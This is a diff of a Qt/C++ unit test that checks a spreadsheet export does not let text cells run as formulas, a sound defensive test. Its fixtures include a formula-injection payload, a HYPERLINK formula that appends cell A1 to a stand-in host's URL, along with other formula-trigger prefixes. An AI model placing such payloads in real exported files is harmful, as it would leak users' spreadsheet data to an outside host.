@@ -233,7 +233,7 @@ void TestSpreadsheetExport::no_text_cell_runs_as_a_formula()
     const std::int64_t link = shop.add({QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"), 12.5, -3,
                                         QStringLiteral("+66"), QStringLiteral("@SUM(A1:A9)")});
     shop.add({QStringLiteral("-dash"), 0, 0, QString(), QStringLiteral("\tTab")});
-    shop.add({QStringLiteral("\rReturn"), 1, 2});
+    shop.add(QStringLiteral("\rReturn"), 1, 2);
     shop.add({QStringLiteral("'=quoted already"), 3, 4, QString(), QStringLiteral("'plain")});
     QTemporaryDir dir;
     const QString path = dir.filePath(QStringLiteral("list.csv"));
